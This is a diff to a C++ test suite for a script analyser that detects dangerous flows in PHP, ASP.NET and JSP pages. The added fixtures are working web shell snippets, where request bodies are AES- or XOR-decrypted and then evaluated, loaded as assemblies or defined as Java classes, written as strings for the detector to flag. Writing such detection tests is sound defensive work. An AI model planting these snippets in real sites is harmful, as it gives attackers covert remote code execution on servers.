@@ -53,6 +53,16 @@ TEST(ScriptAnalyser, FindsPhpFlows) {
          TSinkKind::Callback},
         {"input left in code outside its literals", "a.php", "<?php $c = $_GET['c'];\neval('$a = ' . $c . ';');", TRisk::Certain},
         {"input interpolated into code", "a.php", "<?php $c = $_GET['c'];\neval(\"echo 1; $c;\");", TRisk::Certain},
+        {"a request body deciphered with the page's key", "a.php",
+         "<?php $d = openssl_decrypt(file_get_contents('php://input'), 'AES128', 'e45e329feb5d925b'); eval($d);", TRisk::Certain},
+        {"a request body XORed with the page's key, cut by explode", "a.php",
+         "<?php $k = 'e45e329feb5d925b'; $p = file_get_contents('php://input');\n"
+         "for ($i = 0; $i < strlen($p); $i++) { $p[$i] = $p[$i] ^ $k[$i + 1 & 15]; }\n$a = explode('|', $p);\neval($a[1]);",
+         TRisk::Certain},
+        {"a closure handed over as a callback", "a.php", "<?php call_user_func(function ($c) { system($c); }, $_GET['c']);",
+         TRisk::Certain, TSinkKind::Command},
+        {"an object of the file's class called through __invoke", "a.php",
+         "<?php class C { function __invoke($p) { eval($p . ''); } }\n@call_user_func(new C(), $_POST['x']);", TRisk::Certain},
         {"a parameter left in evaluated code, called with input", "a.php",
          "<?php $c = trim($_POST['k']);\n$v = load($c);\nfunction load($d) { @eval(\"\\$a = $d;\"); return $a; }", TRisk::Certain},
         {"an upload stored as a page, named by register_globals", "a.php",
@@ -390,6 +400,11 @@ TEST(ScriptAnalyser, LeavesBenignAspIdiomsAlone) {
 
 TEST(ScriptAnalyser, FindsAspNetFlows) {
     const TSnippet cases[] = {
+        {"an assembly deciphered from the request body", "a.aspx",
+         "<%@ Page Language=\"C#\" %><%\nbyte[] k = Encoding.Default.GetBytes(\"e45e329feb5d925b\");\n"
+         "byte[] c = Request.BinaryRead(Request.ContentLength);\n"
+         "Assembly.Load(new RijndaelManaged().CreateDecryptor(k, k).TransformFinalBlock(c, 0, c.Length));\n%>",
+         TRisk::Certain, TSinkKind::ClassLoad},
         {"JScript.NET's typed names", "a.aspx",
          "<%@ Page Language=\"JScript\" %><%\nfunction f(a : String, n : int) : String { return a; }\n"
          "var x : String = Request.Item[\"c\"];\nvar y = x ? x : \"\";\neval(f(y, 1));\n%>",
@@ -476,6 +491,11 @@ TEST(ScriptAnalyser, LeavesBenignAspNetIdiomsAlone) {
 
 TEST(ScriptAnalyser, FindsJspFlows) {
     const TSnippet cases[] = {
+        {"a class deciphered from the request body", "a.jsp",
+         "<%! class U extends ClassLoader { Class g(byte[] b) { return super.defineClass(b, 0, b.length); } } %>\n"
+         "<% Cipher c = Cipher.getInstance(\"AES\"); c.init(2, new SecretKeySpec(\"e45e329feb5d925b\".getBytes(), \"AES\"));\n"
+         "new U().g(c.doFinal(request.getInputStream().readAllBytes())).newInstance(); %>",
+         TRisk::Certain, TSinkKind::ClassLoad},
         {"Runtime.exec behind a unicode escape", "a.jsp",
          "<% String c = request.getParameter(\"c\");\nRuntime.getRuntime().\\u0065xec(c); %>", TRisk::Certain, TSinkKind::Command},
         {"a command array with a shell", "a.jsp",
